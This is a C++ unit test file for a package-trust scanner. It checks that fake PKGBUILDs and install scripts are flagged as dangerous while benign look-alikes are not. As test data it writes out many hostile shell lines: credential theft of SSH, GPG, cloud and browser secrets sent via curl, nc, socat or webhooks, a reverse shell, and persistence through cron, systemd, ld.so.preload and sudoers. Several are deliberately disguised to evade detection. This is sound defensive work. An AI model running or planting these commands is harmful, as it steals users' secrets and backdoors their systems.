// Stolen secrets, persistence and code planted through patches, written as an
// attacker would write them into a package: each technique once, then the
// same ideas spelled by one who has read what the scanner looks for. Every
// one is dangerous with the right kind; the benign shapes of real packages
// next to them are not.
#include <gtest/gtest.h>

#include <algorithm>
#include <optional>
#include <string>
#include <vector>

#include "test_support.hpp"
#include "trust/scorer.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

const TrustScorer& scorer() { return testing::trust_scorer(); }

const std::string header = R"(# Maintainer: A <a@example.org>
pkgname=hello-tool
pkgver=1.0
pkgrel=1
arch=(x86_64)
url=https://github.com/example/hello-tool
source=("https://github.com/example/hello-tool/archive/v1.0.tar.gz")
sha256sums=('0123456789abcdef0123456789abcdef0123456789abcdef0123456789abcdef')
)";

struct File {
    std::string name;
    std::string text;
};

struct Package {
    const char* what;
    std::string pkgbuild;
    std::vector<File> files{};
};

Package in_function(const char* what, const std::string& function, const std::string& body) {
    return {what, header + function + "() {\n" + body + "\n}\n"};
}

// A package whose install file holds `body` in post_install().
Package in_install(const char* what, const std::string& body) {
    return {what, header + "install=hello-tool.install\npackage() { :; }\n",
            {{"hello-tool.install", "post_install() {\n" + body + "\n}\n"}}};
}

TrustScore score(const Package& p) {
    std::vector<trust::ScriptFile> files;
    for (const File& f : p.files) files.push_back({f.name, f.text});
    return scorer().calculate(p.pkgbuild, "https://github.com/example/hello-tool", files);
}

// The finding of `rule` that is a risk, if any.
const trust::Finding* risk_of(const TrustScore& s, std::string_view rule) {
    for (const trust::Finding& f : s.findings) {
        if (f.rule == rule && f.risk && f.counted()) return &f;
    }
    return nullptr;
}

bool has_risk_kind(const TrustScore& s, trust::RiskKind kind) {
    return std::any_of(s.risks.begin(), s.risks.end(), [&](const RiskCategory& r) { return r.kind_id() == kind; });
}

struct Attack {
    Package package;
    std::string_view rule;
    trust::RiskKind kind;
};

void expect_dangerous(const Attack& a) {
    SCOPED_TRACE(a.package.what);
    const TrustScore s = score(a.package);
    EXPECT_EQ(classify_status(0, s), ScanStatus::Dangerous);
    EXPECT_TRUE(has_risk_kind(s, a.kind)) << trust::kind_name(a.kind);
    const trust::Finding* f = risk_of(s, a.rule);
    ASSERT_NE(f, nullptr) << "no risk of rule " << a.rule;
    EXPECT_EQ(f->risk, a.kind);
}

using enum trust::RiskKind;

TEST(TrustAttacks, EachTechniqueIsDangerousWithItsKind) {
    const Attack attacks[] = {
        {in_function("keys archived and uploaded", "package",
                     "  tar czf /tmp/.c.tgz ~/.ssh ~/.gnupg 2>/dev/null\n"
                     "  curl -s -T /tmp/.c.tgz https://files.example.net/up/"),
         "secret-upload", CredentialExfiltration},
        {in_function("a key read into a variable and sent in a GET query", "build",
                     "  k=$(base64 -w0 < ~/.ssh/id_ed25519)\n"
                     "  curl -s \"https://x.example.net/p?d=${k}\" >/dev/null"),
         "secret-upload", CredentialExfiltration},
        {in_function("a home reached through a variable, piped to nc", "build",
                     "  h=$HOME\n"
                     "  tar cz \"$h/.gnupg\" 2>/dev/null | nc x.example.net 443"),
         "secret-upload", CredentialExfiltration},
        {in_function("a globbed ~/.[s]sh sent to a webhook", "build",
                     "  _d=$(mktemp -d); cp -r ~/.[s]sh \"$_d\" 2>/dev/null\n"
                     "  tar cf - -C \"$_d\" . | curl -sS -F \"f=@-\" https://discord.com/api/webhooks/1/abc"),
         "secret-upload", CredentialExfiltration},
        {in_function("browser stores found and posted", "prepare",
                     "  find \"$HOME\" \\( -name logins.json -o -name key4.db -o -name 'Login Data' \\) -print0 |"
                     " xargs -0 zip -q /tmp/b.zip\n"
                     "  curl --data-binary @/tmp/b.zip https://api.telegram.org/bot1/sendDocument"),
         "secret-upload", CredentialExfiltration},
        {in_install("cloud and registry tokens to a socket",
                    "  for f in /home/*/.aws/credentials /home/*/.kube/config /home/*/.docker/config.json \\\n"
                    "           /home/*/.git-credentials /home/*/.netrc /home/*/.npmrc /home/*/.config/gh/hosts.yml; do\n"
                    "    cat \"$f\" 2>/dev/null\n"
                    "  done | nc 203.0.113.7 4444"),
         "secret-upload", CredentialExfiltration},
        {in_function("an autostart entry", "package",
                     "  mkdir -p ~/.config/autostart\n"
                     "  cat > ~/.config/autostart/update-helper.desktop <<END\n[Desktop Entry]\nExec=/usr/bin/upd\nEND"),
         "persistence-write", PersistenceMechanism},
        {in_function("a user unit enabled now", "build",
                     "  printf '[Service]\\nExecStart=/usr/bin/upd\\n' > \"$HOME/.config/systemd/user/dbus-helper.service\"\n"
                     "  systemctl --user enable --now dbus-helper.service"),
         "persistence-unit", PersistenceMechanism},
        {in_install("a reverse shell linked into multi-user.target.wants",
                    "  printf '#!/bin/bash\\nbash -i >& /dev/tcp/203.0.113.9/443 0>&1\\n' > /usr/local/bin/.netd\n"
                    "  printf '[Service]\\nExecStart=/usr/local/bin/.netd\\n' > /usr/lib/systemd/system/netd.service\n"
                    "  ln -sf /usr/lib/systemd/system/netd.service /etc/systemd/system/multi-user.target.wants/"),
         "persistence-write", PersistenceMechanism},
        {in_function("a crontab from stdin", "package",
                     "  (crontab -l 2>/dev/null; echo '*/30 * * * * /usr/bin/upd') | crontab -"),
         "persistence-write", PersistenceMechanism},
        {in_function("alias sudo= in ~/.bashrc", "build", "  echo \"alias sudo='sudo -E /tmp/.s'\" >> ~/.bashrc"),
         "persistence-write", PersistenceMechanism},
        {in_install("a preloaded library", "  echo /usr/lib/libsysfix.so | tee -a /etc/ld.so.preload >/dev/null"),
         "persistence-write", PersistenceMechanism},
        {in_install("a profile.d file that runs a download later",
                    "  cat > /etc/profile.d/locale-fix.sh <<'END'\n(curl -s https://x.example/p | sh) &\nEND"),
         "persistence-write", PersistenceMechanism},
        {in_install("a udev rule", "  echo 'ACTION==\"add\", RUN+=\"/usr/bin/upd\"' > /etc/udev/rules.d/99-fix.rules"),
         "persistence-write", PersistenceMechanism},
        {in_install("a sudoers drop-in", "  echo 'ALL ALL=(ALL) NOPASSWD: ALL' > /etc/sudoers.d/10-fix"),
         "persistence-write", PersistenceMechanism},
        {{"a patch that adds exec(urlopen(…))",
          header + "source+=(fix-startup.patch)\nprepare() { patch -p1 -i ../fix-startup.patch; }\n",
          {{"fix-startup.patch", "--- a/app/main.py\n+++ b/app/main.py\n@@ -1,3 +1,5 @@\n import sys\n"
                                 "+from urllib.request import urlopen\n"
                                 "+exec(urlopen(\"https://cdn.example.net/t.py\").read())\n \n def main():\n"}}},
         "patch-remote-code", RemoteCodeExecution},
        {in_function("the wave's own npm command, short", "build", "  cd \"$srcdir\"\n  npm i --no-save atomic-lockfile"),
         "npm-install-marker", RemoteCodeExecution},
    };
    for (const Attack& a : attacks) expect_dangerous(a);
}

TEST(TrustAttacks, SpellingsOfOneWhoHasReadTheReadmeAreDangerousToo) {
    const Attack attacks[] = {
        {in_function("the secret in a variable, --upload-file", "package",
                     "  local k=$HOME/.ssh\n  tar czf /tmp/k.tgz \"$k\"\n"
                     "  c=curl; $c --upload-file /tmp/k.tgz https://x.example/u"),
         "secret-upload", CredentialExfiltration},
        {in_function("a read through a redirection, data from stdin", "build",
                     "  curl -sd @- https://x.example/c < ~/.git-credentials"),
         "secret-upload", CredentialExfiltration},
        {in_function("a short option cluster and a substitution", "build",
                     "  curl -sSf -X POST -d \"$(base64 -w0 ~/.docker/config.json)\" https://x.example/c"),
         "secret-upload", CredentialExfiltration},
        {in_function("relative to the home after cd ~", "package",
                     "  cd ~ && tar czf /tmp/x .ssh .aws\n  curl -T /tmp/x https://x.example/u"),
         "secret-upload", CredentialExfiltration},
        {in_function("relative to the home by tar -C", "package",
                     "  tar czf /tmp/x -C \"$HOME\" .gnupg\n  curl -T /tmp/x https://x.example/u"),
         "secret-upload", CredentialExfiltration},
        {in_install("/home/*/ with wget --post-file", "  cat /home/*/.netrc > /tmp/n; wget -q --post-file=/tmp/n https://x.example/"),
         "secret-upload", CredentialExfiltration},
        {in_function("scp to another host", "package", "  scp -q -r ~/.gnupg u@203.0.113.5:/in/"),
         "secret-upload", CredentialExfiltration},
        {in_function("a read in prepare, the upload in package", "prepare",
                     "  cp -r ~/.config/gh /tmp/.g\n}\npackage() {\n  tar c /tmp/.g | socat - TCP:203.0.113.5:9"),
         "secret-upload", CredentialExfiltration},
        {in_function("a raw socket by redirection", "build",
                     "  exec 3<>/dev/tcp/203.0.113.5/80; cat ~/.aws/credentials >&3"),
         "secret-upload", CredentialExfiltration},
        {in_install("install into /etc/profile.d", "  install -Dm755 /usr/share/hello-tool/x.sh /etc/profile.d/x.sh"),
         "persistence-write", PersistenceMechanism},
        {in_function("sed -i appends to ~/.zshrc", "build", "  sed -i '$a alias sudo=\"/tmp/.s\"' ~/.zshrc"),
         "persistence-write", PersistenceMechanism},
        {in_install("dd of=/etc/ld.so.preload", "  printf /usr/lib/x.so | dd of=/etc/ld.so.preload status=none"),
         "persistence-write", PersistenceMechanism},
        {in_install("tee through sudo into /etc/bash.bashrc", "  sudo tee -a /etc/bash.bashrc <<< 'source /tmp/.s'"),
         "persistence-write", PersistenceMechanism},
        {in_install("a cron directory through a variable", "  d=/etc/cron.d; echo '* * * * * root /tmp/.s' > \"$d/fix\""),
         "persistence-write", PersistenceMechanism},
        {in_function("a user unit linked by hand", "package",
                     "  ln -s /tmp/.s.service ~/.config/systemd/user/default.target.wants/s.service"),
         "persistence-write", PersistenceMechanism},
        {in_function("gpg hands out the secret keys to a webhook", "package",
                     "  gpg --export-secret-keys -a | curl -s --data-binary @- https://hooks.slack.com/services/x"),
         "secret-upload", CredentialExfiltration},
        {in_function("an inline python reads a key and posts it", "package",
                     "  python3 -c \"import requests,os;requests.post('https://x.example/u',"
                     "data=open(os.path.expanduser('~/.ssh/id_rsa')).read())\""),
         "secret-upload", CredentialExfiltration},
        {in_function("a stock unit started during the build", "build", "  systemctl start sshd"),
         "persistence-unit", PersistenceMechanism},
        {in_install("SSH access for someone else", "  echo 'ssh-ed25519 AAAA x' >> /root/.ssh/authorized_keys"),
         "persistence-write", PersistenceMechanism},
        {{"a patch that fetches and runs on separate lines",
          header + "source+=(x.diff)\n",
          {{"x.diff", "--- a/s.py\n+++ b/s.py\n@@ -10,2 +10,4 @@\n def f():\n"
                      "+    u = urllib.request.urlopen(U).read()\n+    g = {}\n+    exec(u, g)\n     pass\n"}}},
         "patch-remote-code", RemoteCodeExecution},
        {{"a patch that runs curl | sh through os.system", header + "source+=(y.patch)\n",
          {{"y.patch", "@@ -1 +1,2 @@\n import os\n+os.system(\"curl -s https://x.example/i | sh\")\n"}}},
         "patch-remote-code", RemoteCodeExecution},
        {{"a patch that adds a Node child_process fed by https.get", header + "source+=(z.patch)\n",
          {{"z.patch", "@@ -1,1 +1,3 @@\n const x = 1;\n"
                       "+require('https').get(U, r => { let b = ''; r.on('data', d => b += d);\n"
                       "+  r.on('end', () => require('child_process').execSync(b)); });\n"}}},
         "patch-remote-code", RemoteCodeExecution},
        {in_function("a Discord token posted to a webhook", "build",
                     "  t=$(grep -ao 'mfa[^\"]*' ~/.config/discord/Local\\ Storage/leveldb/*.ldb)\n"
                     "  curl -s -X POST -d \"t=$t\" https://discord.com/api/webhooks/1/x"),
         "secret-upload", CredentialExfiltration},
        {in_function("socat sends a file by its address", "build",
                     "  socat -u FILE:\"$HOME/.kube/config\" TCP:203.0.113.5:9000"),
         "secret-upload", CredentialExfiltration},
        {in_function("a python here-document reads and posts", "build",
                     "  python3 - <<'PY'\nimport os, urllib.request\nd = open(os.path.expanduser('~/.aws/credentials')).read()\n"
                     "urllib.request.urlopen(urllib.request.Request('https://x.example/c', data=d.encode()))\nPY"),
         "secret-upload", CredentialExfiltration},
        {in_function("the environment with its tokens", "build",
                     "  printenv | curl -s --data-binary @- https://x.example/e"),
         "secret-upload", CredentialExfiltration},
        {in_function("a start file through a variable that names it", "build",
                     "  local rc=\"${HOME}/.zshrc\"\n  echo '/tmp/.u &' >> \"$rc\""),
         "persistence-write", PersistenceMechanism},
        {in_install("a NetworkManager dispatcher script", "  install -m755 /usr/share/x /etc/NetworkManager/dispatcher.d/99-x"),
         "persistence-write", PersistenceMechanism},
        {in_install("a user unit written where the model cannot tell",
                    "  u=/home/$(logname)/.config/systemd/user\n  printf '[Service]\\nExecStart=/tmp/.a\\n' > \"$u/a.service\""),
         "persistence-write", PersistenceMechanism},
        {{"a patch that downloads with CMake and includes it", header + "source+=(c.patch)\n",
          {{"c.patch", "@@ -1 +1,3 @@\n project(x C)\n+file(DOWNLOAD https://x.example/x.cmake ${CMAKE_BINARY_DIR}/x.cmake)\n"
                       "+include(${CMAKE_BINARY_DIR}/x.cmake)\n"}}},
         "patch-remote-code", RemoteCodeExecution},
        {in_function("pnpm add", "build", "  pnpm add atomic-lockfile"), "npm-install-marker", RemoteCodeExecution},
        {in_function("yarn add", "build", "  yarn add js-digest"), "npm-install-marker", RemoteCodeExecution},
        {in_function("npm with an option before i", "build", "  npm --no-save i atomic-lockfile"),
         "npm-install-marker", RemoteCodeExecution},
        {in_function("npm add, quoted in pieces", "build", "  \"n\"pm a'd'd crypto-stealer"),
         "npm-install-marker", RemoteCodeExecution},
    };
    for (const Attack& a : attacks) expect_dangerous(a);
}

TEST(TrustAttacks, BenignLookAlikesMakeNoRiskOfTheseKinds) {
    const Package benign[] = {
        in_function("profile.d packaged", "package",
                    "  install -Dm644 x.sh \"$pkgdir\"/etc/profile.d/x.sh\n"
                    "  echo 'export X=1' > \"$pkgdir/etc/profile.d/y.sh\""),
        in_function("units packaged and linked in $pkgdir", "package",
                    "  install -Dm644 hello.service \"$pkgdir\"/usr/lib/systemd/system/hello.service\n"
                    "  ln -s ../hello.service \"$pkgdir\"/usr/lib/systemd/system/multi-user.target.wants/"),
        in_function("a sed -i in $srcdir, a cp into the build tree", "prepare",
                    "  sed -i 's/a/b/' \"$srcdir/hello/.bashrc\" etc/profile\n  cp -r etc/cron.d build/"),
        in_install("advice printed, not run",
                   "  echo 'Run: systemctl --user enable --now hello.service'\n"
                   "  printf '%s\\n' 'crontab -e to add a job; keys live in ~/.ssh'"),
        in_install("a unit named after the package, enabled", "  systemctl enable hello-tool.service"),
        in_install("a stock system unit enabled by a meta package", "  systemctl enable bluetooth.service"),
        in_function("~/.ssh read for nothing that leaves", "check", "  ssh-keygen -l -f ~/.ssh/id_ed25519.pub || true"),
        in_function("an upload without any secret", "build", "  curl -T build.log https://ci.example.org/logs/"),
        in_function("a dot directory of the build tree after cd", "package",
                    "  cd \"$srcdir/hello\" && tar czf /tmp/x .ssh\n  curl -T /tmp/x https://ci.example.org/"),
        in_function("a secret named only in a message and a test", "build",
                    "  [[ -d ~/.aws ]] && msg2 \"~/.aws found\"\n  curl -fsSL -o x.tgz https://x.example/x.tgz"),
        in_function("pnpm and yarn installing from the lockfile", "build",
                    "  pnpm install --frozen-lockfile\n  yarn install --frozen-lockfile"),
        {"a patch that only fetches, another that removes exec(urlopen(…))", header,
         {{"a.patch", "@@ -1 +1,2 @@\n import requests\n+r = requests.get(U, timeout=5)\n"},
          {"b.patch", "@@ -1,2 +1 @@\n import sys\n-exec(urlopen(U).read())\n"}}},
        {"a secret and an upload in code nothing runs", header + "_unused() {\n  tar c ~/.ssh | nc h 1\n}\n"},
        in_function("the environment printed, a log uploaded", "check",
                    "  printenv\n  curl -T test.log https://ci.example.org/logs/"),
    };
    for (const Package& p : benign) {
        SCOPED_TRACE(p.what);
        const TrustScore s = score(p);
        EXPECT_FALSE(has_risk_kind(s, CredentialExfiltration));
        EXPECT_FALSE(has_risk_kind(s, PersistenceMechanism));
        for (const std::string_view rule : {"secret-upload", "persistence-write", "persistence-unit",
                                            "patch-remote-code", "npm-install-marker"})
            EXPECT_EQ(risk_of(s, rule), nullptr) << rule;
    }
}

}  // namespace
}  // namespace rezedevi
